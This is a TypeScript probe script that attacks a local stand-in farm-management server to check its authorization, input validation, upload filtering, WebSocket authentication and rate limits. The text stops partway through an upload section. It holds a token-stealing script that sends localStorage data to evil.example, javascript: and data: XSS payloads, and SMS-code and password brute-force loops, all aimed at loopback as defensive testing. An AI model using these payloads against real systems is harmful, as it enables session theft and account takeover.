// Probes the stand-in server as `npm start` runs it (test hooks off) the way an attacker would, and prints
// how many probes of each kind were tried and how many held. Run: npm run probe
import WebSocket from 'ws'
import { request } from 'node:http'
import { buildServer, apiRoutes } from '../server/app'
import { tokenFor } from '../server/auth'
import { attachSockets, CLOSE_UNAUTHENTICATED } from '../server/sockets'
import { socketCounts } from '../server/deviceSocket'
import { lastSmsCode } from '../server/modules/account'
import { farms, layers, plots, batches } from '../server/modules/farmData'
import { cameras, smartDevices, videoDevices } from '../server/modules/deviceData'
import { patrols, workRecords } from '../server/modules/records'
import { traces } from '../server/modules/trace'
import { fertilizerPlans, irrigationGroups } from '../server/modules/irrigation'
import { farmInputs } from '../server/modules/catalogue'
import { DEMO_PASSWORD, users } from '../server/auth'
import { machines } from '../server/modules/machines'
import { UPLOAD_QUOTA } from '../server/modules/files'

/**
 * The server lives in this same process, so the probes below can read its tables, use app.inject
 * and look up the last SMS code, while the fetch and WebSocket probes travel over a real loopback
 * port. The sections run in order against one shared state, so moving one can change what a later
 * one meets.
 */
const app = await buildServer()
attachSockets(app.server)
// Port 0 lets the system pick a free port, which is why the address is read back only after listen
// has finished.
await app.listen({ port: 0, host: '127.0.0.1' })
const addr = app.server.address()
const port = typeof addr === 'object' && addr ? addr.port : 0
const http = `http://127.0.0.1:${port}`
const wsRoot = `ws://127.0.0.1:${port}/wss/ws/`

/**
 * Both tokens are issued directly, without a sign-in, so they use up none of the tries that the
 * password section counts.
 */
const OWNER = tokenFor(1)
const OUTSIDER = tokenFor(3)
const lines: string[] = []
/**
 * Callers pass 0 for held when a check over the whole group fails, so one changed row turns a full
 * line into 0. The lines are collected and printed together at the end.
 */
const report = (what: string, tried: number, held: number, note = '') => lines.push(`${what}: ${held}/${tried} held${note ? ' (' + note + ')' : ''}`)

/** the demo farm's rows (farm 1, its plots 1 to 3) and the demo user, to see that no probe changed them */
const ofFarm = (rows: { farmId?: number | null; plotId?: number | null }[]) => rows.filter((r) => r.farmId === 1 || (r.farmId === undefined && [1, 2, 3].includes(Number(r.plotId))))
/**
 * Two snapshots are compared as strings, so a row added to farm 1 or a different row order shows
 * up as well as an edited field. Of the users, just the first row is covered.
 */
const snapshot = () =>
  JSON.stringify([farms, plots, layers, batches, smartDevices, cameras, videoDevices, workRecords, patrols, traces, irrigationGroups, fertilizerPlans, farmInputs].map((t) => ofFarm(t.rows as never))) +
  JSON.stringify(users.rows[0])

/**
 * raw goes out exactly as given and wins over body, which is how broken JSON can be sent. With
 * neither of them, the request carries no body and no content type.
 */
async function call(method: string, path: string, token: string | null, body?: unknown, raw?: string) {
  const res = await fetch(http + '/prod-api' + path, {
    method,
    headers: { ...(token ? { authorization: 'Bearer ' + token } : {}), ...(body !== undefined || raw ? { 'content-type': 'application/json' } : {}) },
    body: raw ?? (body === undefined ? undefined : JSON.stringify(body)),
  })
  const text = await res.text()
  // A reply that is not JSON gives json null. Checks for code !== 200 then count it as held, while
  // the bad-bodies check, which wants code 500 and a message, does not.
  return { status: res.status, text, json: (() => { try { return JSON.parse(text) as { code?: number; msg?: string } } catch { return null } })() }
}

// ---- another user's token against every route of the farm's data

// values that only the demo farm's rows hold: an outsider's reply holding one of them is a leak
const FARM_MARKS = ['演示农场', '1号地块', '2号地块', '1号温室', '1号水肥机', '1号卷帘机', '大门监控', '1号农情相机', '东方红拖拉机', 'IC20240001', '玉米长势良好', '玉米-20250418', '苗期追肥', '轮灌组1', '有机质', '鲜食玉米', '复合肥15-15-15', 'hsl(', '\\"23\\":']
/**
 * Values for the named path parameters; a name not listed here is filled with 1 further down.
 */
const PARAMS: Record<string, string> = {
  id: '1', farmId: '1', plotId: '1', recordId: '1', userId: '1', deviceId: 'FM11000003', channelId: '34020000001310000001', command: 'up', speed: '1', mode: 'view', dictType: 'sys_shape', phone: '13800000000',
}
const QUERY = '?farmId=1&plotId=1&deviceId=FM11000003&ids=FM11000003,SF12000001&imageRelationId=1&batchId=101&id=1&couresId=1&linkId=2&modelId=1&pageNum=1&pageSize=50'
/**
 * One body serves every POST and PUT route, so it carries the ids under the various names the
 * routes may read, all pointing at the demo farm's rows.
 */
const BODY = {
  id: 1, farmId: 1, plotId: 1, recordId: 1, groupId: 1, fertilizerGroupId: 1, growBatchId: 1, userId: 1, deviceId: 'FM11000003', cameraId: 'NQ2024000001', productType: 0,
  plotName: '改', farmName: '改', name: '改', deviceName: '改', cameraName: '改', title: '改', products: '改', nickName: '改', shape: 2, linkId: 2, vkGrowBatchRecordModel: [],
  dataMap: { '32': '1' }, layerType: 1, layerConfig: '{}', irrigationModel: 0, farmArea: 1, accountType: 1, price: 1, total: 1, type: 1,
}
// open to everyone, or the user's own account: not the farm's data
// the public trace page is meant to be read by anyone who scans a product's code
const PUBLIC = /^(\/business\/trace\/getTraceInfo\/|\/login|\/logout|\/sms\/|\/mobile\/|\/system\/user\/forgotPwd|\/business\/agreement|\/profile\/|\/system\/dict|\/business\/dictionary|\/business\/crop\/|\/system\/disease|\/business\/vkCrop|\/system\/courses|\/system\/directory|\/business\/technology|\/agriculturalExpert|\/business\/policies|\/system\/base|\/business\/course|\/business\/version|\/getInfo|\/system\/user\/profile\/pwdRule|\/moonshot|\/common\/|\/terminal\/|\/__test\/)/

{
  // Taken before the first request, because a write that slips through may answer with none of the
  // marks and would show only as a changed row.
  const before = snapshot()
  let tried = 0
  let held = 0
  let withId = 0
  let ownerReads = 0
  const leaks: string[] = []
  // The copy keeps sort from touching apiRoutes, and the fixed order makes two runs send the same
  // requests in the same sequence.
  for (const route of [...apiRoutes].sort()) {
    const [method, path] = route.split(' ')
    // Each route is one string, method then path. HEAD and OPTIONS are left out because their
    // replies carry no farm rows to search.
    if (PUBLIC.test(path) || method === 'HEAD' || method === 'OPTIONS') continue
    const filled = path.replace(/:(\w+)/g, (_, n: string) => PARAMS[n] ?? '1').replace(/\*$/, '')
    if (path.includes(':')) withId++
    const target = filled + (method === 'GET' || method === 'DELETE' ? QUERY : '')
    // the owner's reading shows the probe can see a leak where there is one
    const r = await call(method, target, OUTSIDER, method === 'POST' || method === 'PUT' ? BODY : undefined)
    // Only GET is repeated with the owner's token, since an owner's write could succeed and alter
    // the rows that the closing snapshot compares.
    if (method === 'GET') {
      const mine = await call(method, target, OWNER)
      if (FARM_MARKS.some((m) => mine.text.includes(m))) ownerReads++
    }
    tried++
    // The raw text is searched, not the parsed reply, so a mark is found at any depth and also
    // inside JSON that is itself stored as a string. The status plays no part: an empty list with
    // code 200 counts as held.
    const leaked = FARM_MARKS.some((m) => r.text.includes(m))
        if (leaked) leaks.push(route)
    else held++
  }
  const unchanged = snapshot() === before
  // If the demo farm changed at all, the whole line drops to 0 held, because the snapshot cannot
  // tell which route did it.
  report('another user\'s token against the farm\'s routes', tried, unchanged ? held : 0, `${withId} with an id in the path, the rest with ids in the query or body; the owner's token reads the farm's data on ${ownerReads} of the GET routes; demo farm ${unchanged ? 'unchanged' : 'CHANGED'}${leaks.length ? '; leaked: ' + leaks.join(', ') : ''}`)
}

// ---- bad bodies

{
  // These helpers start from a body of ordinary values and lay the override over it last, so each
  // probe differs from the base just in the field under test.
  const plot = (over: object) => ({ farmId: 1, plotName: '3号地块', shape: 2, area: 10, ...over })
  const layer = (over: object) => ({ farmId: 1, plotId: 1, layerName: '1号地块', layerType: 1, layerConfig: '{"points":[]}', ...over })
  const patrol = (over: object) => ({ farmId: 1, title: '巡田', checkPic: null, ...over })
  // Each entry is method, path, body and an optional raw text. Several ids are ones that Number()
  // would turn into 101: '0x65' is 6 × 16 + 5, [101] passes through the string '101', and ' 101 '
  // is trimmed. Likewise '1e400' overflows to Infinity.
  const probes: [string, string, unknown, string?][] = [
    ['POST', '/business/plotInfo/', plot({ plotName: 'x'.repeat(1024 * 1024) })],
    ['POST', '/business/plotInfo/', plot({ plotName: '地'.repeat(100) })],
    ['POST', '/business/plotInfo/', plot({ area: [5] })],
    ['PUT', '/business/plotInfo', { plotId: 1, area: true }],
    ['PUT', '/business/plotInfo', { plotId: 1, irrigationType: {} }],
    ['POST', '/business/farmInfo', { farmName: '负', farmArea: -5 }],
    ['POST', '/business/infoLayer/edit', layer({ layerName: { a: 1 } })],
    ['POST', '/business/infoLayer/edit', layer({ layerConfig: 'null' })],
    ['POST', '/business/infoLayer/edit', layer({ layerConfig: '{"points":[{"lng":"1","lat":null}]}' })],
    ['POST', '/business/check', patrol({ checkPic: 'javascript:alert(1)' })],
    ['POST', '/business/check', patrol({ checkVideo: 'data:text/html,<script>1</script>' })],
    ['PUT', '/business/resources', { id: 1, imgUrl: 'javascript:alert(1)' }],
    ['PUT', '/system/user/profile', { nickName: '' }],
    ['PUT', '/system/user/profile', { nickName: '   ' }],
    ['POST', '/business/irrigationGroupParam/save', { a: 'x'.repeat(20 * 1024 * 1024) }],
    ['POST', '/business/irrigationGroupParam/save', { a: { b: 1 } }],
    ['PUT', '/business/plotInfo', { plotId: '0x65', plotName: 'x' }],
    ['PUT', '/business/plotInfo', { plotId: [101], plotName: 'x' }],
    ['PUT', '/business/plotInfo', { plotId: ' 101 ', plotName: 'x' }],
    ['PUT', '/business/plotInfo', { plotId: -1, plotName: 'x' }],
    ['PUT', '/business/plotInfo', { plotId: 1.5, plotName: 'x' }],
    ['POST', '/business/stl/sendDeviceCmd', { deviceId: 'FM11000003', dataMap: { '32': { v: 1 } } }],
    ['POST', '/business/mangerIntellect', { productType: 0, vkDeviceIntellectTapAreaVo: { farmId: '1', deviceId: 'X', pointName: 'p', areaVoList: [{ pointId: '24', pointArea: '1e400' }] } }],
    ['POST', '/business/plotInfo/', undefined, '{"farmId":1,'],
  ]
  const before = snapshot()
  let held = 0
  for (const [method, path, body, raw] of probes) {
    // Sent with the owner's token, so that a refusal comes from the body and not from a lack of
    // rights on the farm.
    const r = await call(method, path, OWNER, body, raw)
    // Held means a proper refusal: JSON with code 500 and a message that is not empty. A bare HTTP
    // error page or a dropped field with code 200 does not count.
    if (r.json?.code === 500 && typeof r.json.msg === 'string' && r.json.msg.length > 0) held++
  }
  report('bad bodies (types, sizes, ids, addresses)', probes.length, snapshot() === before ? held : 0)
}

// ---- active-content uploads

{
  // Text that would read the signed-in user's token from localStorage if a browser ran it as part
  // of a page on the app's own origin.
  const SCRIPT = '<script>fetch("//evil.example/?t="+localStorage.getItem("App-Token"))</script>'
  // Name, declared type and content. The x.png entry has a harmless name and type and is HTML only
  // inside, so a check of name and type alone would let it through; x.unknown pairs an unfamiliar
  // extension with an HTML type.
  const files: [string, string, string][] = [
    ['x.html', 'text/html', `<html>${SCRIPT}</html>`],
    ['x.svg', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg">${SCRIPT}</svg>`],
    ['x.xhtml', 'application/xhtml+xml', `<html xmlns="http://www.w3.org/1999/xhtml">${SCRIPT}</html>`],
    ['x.js', 'text/javascript', 'alert(1)'],
    ['x.png', 'image/png', `<html>${SCRIPT}</html>`],
    ['x.unknown', 'text/html', `<html>${SCRIPT}</html>`],
  ]
  // The second value is the form field the file is sent under; the avatar route gets a different
  // one from the two common routes. Six files on three routes make 18 tries.
  const routes: [string, string][] = [['/common/upload', 'file'], ['/common/farmplotfile/vkUpload', 'file'], ['/system/user/profile/avatar', 'avatarfile']]
  let tried = 0
  let held = 0
  for (const [path, field] of routes) {
    for (const [name, type, content] of files) {
      const form = new FormData()
      form.append(field, new Blob([content], { type }), name)
      const res = await fetch(http + '/prod-api' + path, { method: 'POST', headers: { authorization: 'Bearer ' + OWNER }, body: form })
      const r = (await res.json()) as { code: number; fileName?: string }
      tried++
      if (r.code !== 200) held++
    }
  }
  report('active-content uploads', tried, held)
}

// ---- sockets without a token, with a wrong one, from a foreign page

type Outcome = { closedWith?: number; refused?: number; texts: string[] }
/**
 * Resolves at whichever comes first: an HTTP refusal, a close, or waitMs running out. It does not
 * reject, so Promise.all over several probes waits for every outcome.
 */
function socketProbe(path: string, opts: { origin?: string; first?: string[]; waitMs: number }): Promise<Outcome> {
  return new Promise((resolve) => {
    // The raised maxPayload (1 << 30 bytes, 1 GiB) governs what this client accepts, so a large
    // reply is not cut off by the client's own limit.
    const ws = new WebSocket(wsRoot + path, { headers: opts.origin ? { origin: opts.origin } : {}, maxPayload: 1 << 30 })
    const out: Outcome = { texts: [] }
    const done = () => resolve(out)
    // On timeout the outcome has neither refused nor closedWith, which tells callers that the
    // server left the connection open. The close event that follows terminate still writes to the
    // same out object afterwards.
    const timer = setTimeout(() => (ws.terminate(), done()), opts.waitMs)
    // Fires when the server answers the upgrade with an ordinary HTTP status, such as 403, so no
    // close code will come from the server.
    ws.on('unexpected-response', (_q, res) => ((out.refused = res.statusCode), clearTimeout(timer), done()))
    // An error event without a listener would throw and end the whole run; the outcome is taken
    // from the other events instead.
    ws.on('error', () => {})
    // The frames go out back to back without waiting for an answer, so a request can reach the
    // server right behind the token frame.
    ws.on('open', () => {
      for (const f of opts.first ?? []) ws.send(f)
    })
    ws.on('message', (d) => out.texts.push(d.toString()))
    ws.on('close', (code) => ((out.closedWith = code), clearTimeout(timer), done()))
  })
}

{
  // Four probes on each of two sockets run side by side, so the section takes at most about 7
  // seconds instead of 56.
  const probes: Promise<Outcome>[] = []
  for (const path of ['deviceData', 'aiWebsocket']) {
    // Each socket gets a request in its own form: a plain device id for deviceData, a JSON chat
    // message for aiWebsocket.
    const asks = path === 'deviceData' ? ['FM11000003'] : [JSON.stringify({ userId: 1, messages: [{ role: 'user', content: '施肥' }] })]
    // Sends nothing at all, so it holds only if the server itself closes a silent connection
    // within the 7 seconds.
    probes.push(socketProbe(path, { waitMs: 7000 }))
    probes.push(socketProbe(path, { first: [JSON.stringify({ type: 'auth', token: 'tk_guessed' }), ...asks], waitMs: 7000 }))
    probes.push(socketProbe(path, { first: asks, waitMs: 7000 }))
    // The token here is a valid one, which leaves the Origin header as the only ground for
    // refusal.
    probes.push(socketProbe(path, { origin: 'https://evil.example', first: [JSON.stringify({ type: 'auth', token: OWNER }), ...asks], waitMs: 7000 }))
  }
  const outcomes = await Promise.all(probes)
  // Being turned away is not enough: a connection that received even one message before it was
  // closed does not count as held.
  const held = outcomes.filter((o) => (o.refused === 403 || o.closedWith === CLOSE_UNAUTHENTICATED) && o.texts.length === 0).length
  report('sockets without a token, with a wrong token, with a frame before the token, with a foreign Origin (both sockets)', outcomes.length, held)
}

// ---- 1,000 malformed frames and a 60 MB frame; memory back to its start

{
  // gc exists only when Node runs with --expose-gc. Without it the heap figures include garbage
  // not yet collected, and the printed line says so.
  const gc = (globalThis as { gc?: () => void }).gc
  const heap = () => {
    gc?.()
    gc?.()
    return process.memoryUsage().heapUsed
  }
  const start = heap()
  const startCounts = socketCounts()
  // True needs an answer naming the device after all 1,000 bad frames, on the same connection.
  // There is no timer here: the promise settles on that answer or on a close.
  const malformed = await new Promise<boolean>((resolve) => {
    const ws = new WebSocket(wsRoot + 'deviceData')
    ws.on('open', () => {
      ws.send(JSON.stringify({ type: 'auth', token: OWNER }))
      // Seven patterns take turns and the index is appended, so no two frames are alike and none
      // parses as JSON: frame 4 is null4, frame 8 is "x"8, and frame 6 is 500 two-byte characters
      // followed by a 6.
      for (let i = 0; i < 1000; i++) ws.send(['{', '"x"', '\u0000\u0001', '[1,2', 'null', '{"deviceId":', 'ÿ'.repeat(500)][i % 7] + i)
      ws.send('FM11000003')
    })
    ws.on('message', (d) => {
      if (d.toString().includes('"FM11000003"')) {
        ws.close()
        // The close event that comes after this calls resolve(false), which has no effect on a
        // promise already settled.
        resolve(true)
      }
    })
    ws.on('close', () => resolve(false))
  })
  // Signs in first, so the size of the second frame is what gets tested, not the lack of a token.
  const big = await socketProbe('deviceData', { first: [JSON.stringify({ type: 'auth', token: OWNER }), 'x'.repeat(60 * 1024 * 1024)], waitMs: 10000 })
  // A connection that works stays open, so this probe normally ends through its timer and takes
  // the full 2.5 seconds.
  const after = await socketProbe('deviceData', { first: [JSON.stringify({ type: 'auth', token: OWNER }), 'FM11000003'], waitMs: 2500 })
  const served = after.texts.some((t) => t.includes('"FM11000003"'))
  // Gives the closed connections a moment to be cleared away before the heap and the socket counts
  // are read.
  await new Promise((r) => setTimeout(r, 200))
  const end = heap()
  const mb = (n: number) => (n / 1024 / 1024).toFixed(1) + ' MB'
  report('1,000 malformed frames on a signed-in connection', 1, malformed ? 1 : 0, 'the connection stayed and answered its subscription')
  // 1009 is the WebSocket close code for a message that is too big. The probe also needs a fresh
  // connection to be served, which shows the server survived the frame.
  report('a 60 MB frame', 1, big.closedWith === 1009 && served ? 1 : 0, `closed with ${big.closedWith}; a new connection served after it: ${served}`)
  // The memory figures and connection counts are printed for the reader and decide no result.
  lines.push(
    `memory: heap ${mb(start)} before, ${mb(end)} after (${gc ? 'after gc' : 'no gc: run with --expose-gc'}); open/closed connections held: ${JSON.stringify(startCounts)} before, ${JSON.stringify(socketCounts())} after`,
  )
}

// ---- SMS code guesses until lock-out

{
  // inject skips the network and lets each request claim its own client address, so limits per
  // address and limits per number can be tried apart. A call without a payload becomes a GET.
  const sms = (url: string, payload: object | undefined, ip: string) =>
    app.inject({ method: payload ? 'POST' : 'GET', url: '/prod-api' + url, payload, remoteAddress: ip }).then((r) => r.json() as { code: number; msg: string })
  const PHONE = '13800000000'
  // Sending, guessing and the final login use three different addresses, so a limit on one address
  // cannot explain the result of another step.
  await sms('/sms/send/' + PHONE, undefined, '127.1.0.1')
  const code = lastSmsCode(PHONE)!
  // none of the guesses is the code, as for an attacker who does not know it
  const guesses = Array.from({ length: 50 }, (_, i) => String(1000 + ((Number(code) - 1000 + 1 + i * 179) % 9000)))
  // All 50 are started at once, so the server has to count tries correctly even when they overlap.
  const replies = await Promise.all(guesses.map((g) => sms('/sms/check', { userName: PHONE, mobileCode: g }, '127.1.0.2')))
  const wrong = replies.filter((r) => r.msg === '验证码错误或已失效').length
  const limited = replies.filter((r) => r.msg === '尝试次数过多，请稍后再试').length
  // Tries the real code after the guesses, from an address not used before. If it still signs in,
  // the guesses did not use it up and the line reports 0 held.
  const codeAlive = (await sms('/mobile/login', { userName: PHONE, mobileCode: code }, '127.1.0.3')).code === 200
  // Looks for any digit in the replies, since a digit could tell the guesser how many tries are
  // left.
  const noCount = replies.every((r) => !/\d/.test(r.msg))
  report('50 parallel SMS code guesses from one address', 50, codeAlive ? 0 : 50, `${wrong} answered wrong, ${limited} refused as too many; the code died after 5 wrong tries: ${!codeAlive}; tries left never told: ${noCount}`)

  // an attacker on many addresses who has a new code sent after every five misses
  const victim = '13900000000'
  let tries = 0
  let lockedAt = 0
  // At most 20 rounds of 5, so 100 tries; the loops stop at the first refusal for too many tries.
  for (let round = 0; round < 20 && !lockedAt; round++) {
    await sms('/sms/send/' + victim, undefined, '127.2.0.1')
    const c = lastSmsCode(victim)!
    for (let i = 0; i < 5 && !lockedAt; i++) {
      const r = await sms('/mobile/login', { userName: victim, mobileCode: c === '1000' ? '1001' : '1000' }, `127.3.${round}.${i}`)
      tries++
      if (r.msg === '尝试次数过多，请稍后再试') lockedAt = tries
    }
  }
  // Tries are counted from 1, so a printed 0 means that no refusal came within the 100 tries.
  lines.push(`SMS guesses on one number from many addresses, asking for a new code after every five misses (one is sent a minute): refused from try ${lockedAt} on (the number's tries are limited in time)`)
  // one address across many numbers
  let addrLocked = 0
  // The reverse case: one address and a new number each time, 13700000000, 13700000001 and so on,
  // so no number sees more than one guess here. A printed 0 again means no refusal.
  for (let i = 0; i < 60 && !addrLocked; i++) {
    const r = await sms('/sms/check', { userName: '1370000' + String(i).padStart(4, '0'), mobileCode: '0000' }, '127.4.0.1')
    if (r.msg === '尝试次数过多，请稍后再试') addrLocked = i + 1
  }
  lines.push(`SMS guesses from one address across numbers: refused from try ${addrLocked} on`)
}

// ---- the rights the app shows, as members who lack them

const member = tokenFor(4) // the demo farm: base and monitor rights, no device right; the east farm: no right
const keeper = tokenFor(5) // the demo farm: every member right, but no farmer
{
  // A well-formed triangle, so the layer write that uses it is not refused merely for a bad
  // outline.
  const shape = JSON.stringify({ points: [{ lng: 1, lat: 1 }, { lng: 2, lat: 1 }, { lng: 2, lat: 2 }] })
  // A device edit in full, with only farm and plot left open: the same body can move the device to
  // another farm or to another plot.
  const valve = (farmId: number, plotId: number | null) => ({
    productType: 0,
    deviceId: 'FM11000003',
    vkDeviceIntellectTapAreaVo: { id: 3, farmId, plotId, productId: 11, deviceId: 'FM11000003', pointName: '3', productType: 0, areaVoList: [{ pointId: '24', pointArea: 8 }] },
  })

  // a member with a farm of their own moves the owner's device into it, then would command it
  const before = snapshot()
  // Owning a farm gives this member an owner's standing on the target side, so the refusal has to
  // come from the farm the device belongs to.
  const own = await call('POST', '/business/farmInfo', keeper, { farmName: '成员的农场', farmArea: 1 })
  // Takes the first farm of user 5, which relies on that user owning none before the call above.
  const ownFarm = farms.rows.find((f) => f.userId === 5)!
  const moved = await call('PUT', '/business/mangerIntellect', keeper, valve(ownFarm.farmId, null))
  const stays = smartDevices.rows.find((d) => d.deviceId === 'FM11000003')!.farmId === 1
  // Removed again so that this user is once more a member without a farm for the rights probes
  // below.
  farms.rows = farms.rows.filter((f) => f !== ownFarm)
  report("a device moved into a member's own farm", 1, own.json?.code === 200 && moved.json?.code !== 200 && stays && snapshot() === before ? 1 : 0, `reply: ${moved.json?.msg}`)

  // setPwd with a token alone on an account that has a password
  const other = tokenFor(1)
  const set = await call('PUT', '/system/user/profile/setPwd', OWNER, { userId: 1, password: 'taken123' })
  // This sign-in has to come before the section of 300 wrong passwords, which ends with the same
  // number locked.
  const oldSignsIn = (await call('POST', '/login', null, { username: '13800000000', password: DEMO_PASSWORD })).json?.code === 200
  // Uses a second token of the same user, to see whether the refused password change ended other
  // sessions.
  const otherAlive = (await call('GET', '/getInfo', other)).json?.code === 200
  report('setPwd on an account with a password', 1, set.json?.code !== 200 && oldSignsIn && otherAlive ? 1 : 0, `reply: ${set.json?.msg}; the old password signs in: ${oldSignsIn}; other sessions alive: ${otherAlive}`)

  // each right the app shows, tried by a member without it
  const writes: [string, string, string, string, unknown][] = [
    ['farmer', 'PUT', '/business/farmInfo', keeper, { farmId: 1, farmName: '改' }],
    ['farmer', 'DELETE', '/business/farmInfo/1', keeper, undefined],
    ['farmer', 'PUT', '/business/farmInfo/updateInfoFarmArea', keeper, { farmId: 1, farmArea: 1 }],
    ['farmer', 'POST', '/business/infoLayer/edit', keeper, { id: 2, farmId: 1, plotId: 1, layerName: '改', layerType: 1, layerConfig: shape }],
    ['farmer', 'POST', '/business/plotInfo/', keeper, { farmId: 1, plotName: '新', shape: 2 }],
    ['farmer', 'PUT', '/business/plotInfo', keeper, { plotId: 1, plotName: '改' }],
    ['farmer', 'DELETE', '/business/plotInfo/3', keeper, undefined],
    ['farmer', 'POST', '/business/mangerIntellect', keeper, { ...valve(1, 1), deviceId: 'FM19999999', vkDeviceIntellectTapAreaVo: { ...valve(1, 1).vkDeviceIntellectTapAreaVo, id: undefined, deviceId: 'FM19999999' } }],
    ['farmer', 'PUT', '/business/mangerIntellect', keeper, valve(1, 2)],
    ['farmer', 'DELETE', '/business/mangerIntellect?deviceId=FM10000002&productType=0', keeper, undefined],
    ['farmer', 'PUT', '/business/config', keeper, { id: 7, workChannelAngle: 10 }],
    ['farmer', 'POST', '/business/manger', keeper, { farmId: 1, cameraId: 'NQ9', cameraName: '新' }],
    ['farmer', 'PUT', '/business/manger', keeper, { id: 1, cameraName: '改' }],
    ['farmer', 'DELETE', '/business/manger/1', keeper, undefined],
    ['farmer', 'POST', '/business/mangerMonitor', keeper, { farmId: 1, deviceId: '34020000001320009999', deviceName: '新' }],
    ['farmer', 'PUT', '/business/mangerMonitor', keeper, { id: 1, deviceName: '改' }],
    ['farmer', 'DELETE', '/business/mangerMonitor/1', keeper, undefined],
    ['base', 'POST', '/business/machine', member, { farmId: 2, name: '新', accountType: 1, price: 1, total: 1 }],
    ['base', 'POST', '/business/resources', member, { farmId: 2, type: 3, name: '新肥' }],
    ['base', 'PUT', '/business/resources', member, { id: 6, name: '改' }],
    ['base', 'DELETE', '/business/resources/6', member, undefined],
    ['device', 'POST', '/business/stl/sendDeviceCmd', member, { deviceId: 'FM11000003', dataMap: { '32': '10' } }],
    ['device', 'POST', '/business/irrigationInfo/modifyEnableStatus', member, { id: 1, irrigationModel: 1 }],
    ['monitor', 'GET', '/business/mangerMonitor/getChannelStream/flv/34020000001310000006', member, undefined],
  ]
  // Wider than snapshot(), because some writes below aim at farm 2 or at machines, which
  // snapshot() leaves out.
  const all = () => snapshot() + JSON.stringify([machines.rows, farmInputs.rows, layers.rows, plots.rows])
  for (const right of ['farmer', 'base', 'device', 'monitor']) {
    const mine = writes.filter((w) => w[0] === right)
    // Taken anew for each right, so a change made in one group does not also zero the groups after
    // it.
    const start = all()
    let held = 0
    for (const [, method, path, token, body] of mine) {
      const r = await call(method, path, token, body)
      if (r.json?.code !== 200) held++
    }
    report(`member writes of the ${right} right, by a member without it`, mine.length, all() === start ? held : 0)
  }

  // the farm outline wiped by sending another layer type
  const outline = JSON.stringify(layers.rows.find((l) => l.id === 1))
  const wipe = await call('POST', '/business/infoLayer/edit', keeper, { id: 1, farmId: 1, layerName: 'x', layerType: 1, layerConfig: '{}' })
  // The owner tries it too: the rule concerns the layer's type, so even full rights on the farm
  // should not get the write through.
  const wipeOwner = await call('POST', '/business/infoLayer/edit', OWNER, { id: 1, farmId: 1, layerName: 'x', layerType: 1, layerConfig: '{}' })
  report('the farm outline written as another layer type (a member, and the owner)', 2, [wipe, wipeOwner].filter((r) => r.json?.code !== 200).length, JSON.stringify(layers.rows.find((l) => l.id === 1)) === outline ? 'outline unchanged' : 'outline CHANGED')

  // pan and tilt without the monitor right, on each channel of the east farm's camera
  const ptz = ['up', 'down', 'left', 'right', 'zoomin', 'zoomout', 'stop']
  let ptzHeld = 0
  for (const command of ptz) if ((await call('GET', `/business/mangerMonitor/ptzControl/34020000001310000006/${command}/5`, member)).json?.code !== 200) ptzHeld++
  // Shows that the route works for someone with the right, so the member's refusals are not just a
  // broken route.
  const ownerPtz = (await call('GET', '/business/mangerMonitor/ptzControl/34020000001310000006/up/5', OWNER)).json?.code === 200
  report('PTZ without the monitor right', ptz.length, ptzHeld, `the owner's PTZ goes through: ${ownerPtz}`)

  // a live stream by a sequential channel id, without the signed address
  const signed = (await call('GET', '/business/mangerMonitor/getChannelStream/flv/34020000001310000001', OWNER)).json as { data?: { url: string } } | null
  // Only the path and query of the signed address are used, put onto this run's own host and port,
  // because the port is picked afresh at each start.
  const plays = (await fetch(http + new URL(signed!.data!.url).pathname + new URL(signed!.data!.url).search)).status
  let bare = 0
  // Asks for six consecutive channel ids, ending in 1 to 6, without the signed part; any status
  // but 200 counts as held.
  for (let i = 1; i <= 6; i++) if ((await fetch(`${http}/live/3402000000131000000${i}.mp4`)).status !== 200) bare++
  report('live streams by channel id alone', 6, bare, `the signed address plays: ${plays === 200}`)
}

// ---- 300 wrong passwords

{
  const signIn = (username: string, password: string, ip: string) =>
    app.inject({ method: 'POST', url: '/prod-api/login', payload: { username, password }, remoteAddress: ip }).then((r) => r.json() as { code: number; msg: string; token?: string })
  const run = async (username: string, ipOf: (i: number) => string) => {
    const msgs: string[] = []
    // One after another, so the point where the lock sets in is the same from run to run and two
    // lists can be compared place by place.
    for (let i = 0; i < 300; i++) msgs.push((await signIn(username, 'wrong' + i, ipOf(i))).msg)
    return msgs
  }
  const known = await run('13800000000', (i) => `127.5.${i >> 8}.${i & 255}`)
  const unknown = await run('13111111111', (i) => `127.6.${i >> 8}.${i & 255}`)
  const checked = known.filter((m) => m === '用户不存在/密码错误').length
  // Comes from an address not used so far, so a refusal shows that the lock is on the number
  // itself.
  const rightRefused = (await signIn('13800000000', DEMO_PASSWORD, '127.7.0.1')).code !== 200
  // Compares both lists in full, so the wording and the try at which the lock begins must match. A
  // difference would tell which numbers have an account.
  const sameAnswers = JSON.stringify(known) === JSON.stringify(unknown)
  const oneAddress: string[] = []
  // These numbers start with 1370001, apart from the 1370000 range used for the SMS guesses, so
  // earlier counts on a number do not mix in.
  for (let i = 0; i < 300; i++) oneAddress.push((await signIn('1370001' + String(i).padStart(4, '0'), 'wrong', '127.8.0.1')).msg)
  // A few checked passwords are expected before the lock: with 5 checked the line reads 295/300.
  // More than 10, or a right password that still signs in, makes it 0.
  report('300 wrong passwords on one number from 300 addresses', 300, checked <= 10 && rightRefused ? 300 - checked : 0, `${checked} checked, the rest refused as too many; the right password refused while locked: ${rightRefused}; a number without an account answers alike: ${sameAnswers}`)
  report('300 wrong passwords from one address across 300 numbers', 300, 300 - oneAddress.filter((m) => m === '用户不存在/密码错误').length, `${oneAddress.filter((m) => m === '用户不存在/密码错误').length} checked`)
}

// ---- 300 SMS sends

{
  const send = (phone: string, ip: string) => app.inject({ method: 'GET', url: '/prod-api/sms/send/' + phone, remoteAddress: ip }).then((r) => r.json() as { code: number; msg: string })
  const toOne: { code: number; msg: string }[] = []
  for (let i = 0; i < 300; i++) toOne.push(await send('13500000000', `127.9.${i >> 8}.${i & 255}`))
  const fromOne: { code: number; msg: string }[] = []
  for (let i = 0; i < 300; i++) fromOne.push(await send('1350001' + String(i).padStart(4, '0'), '127.10.0.1'))
  const sentToOne = toOne.filter((r) => r.code === 200).length
  const sentFromOne = fromOne.filter((r) => r.code === 200).length
  // The second reply is quoted because the first send is the one that may go through.
  report('300 SMS sends to one number from 300 addresses', 300, 300 - sentToOne, `${sentToOne} sent; the refusal says: ${toOne[1]?.msg}`)
  report('300 SMS sends from one address to 300 numbers', 300, 300 - sentFromOne, `${sentFromOne} sent; the refusal says: ${fromOne.at(-1)?.msg}`)
}

// ---- 20 uploads of 19 MB

{
  const gc = (globalThis as { gc?: () => void }).gc
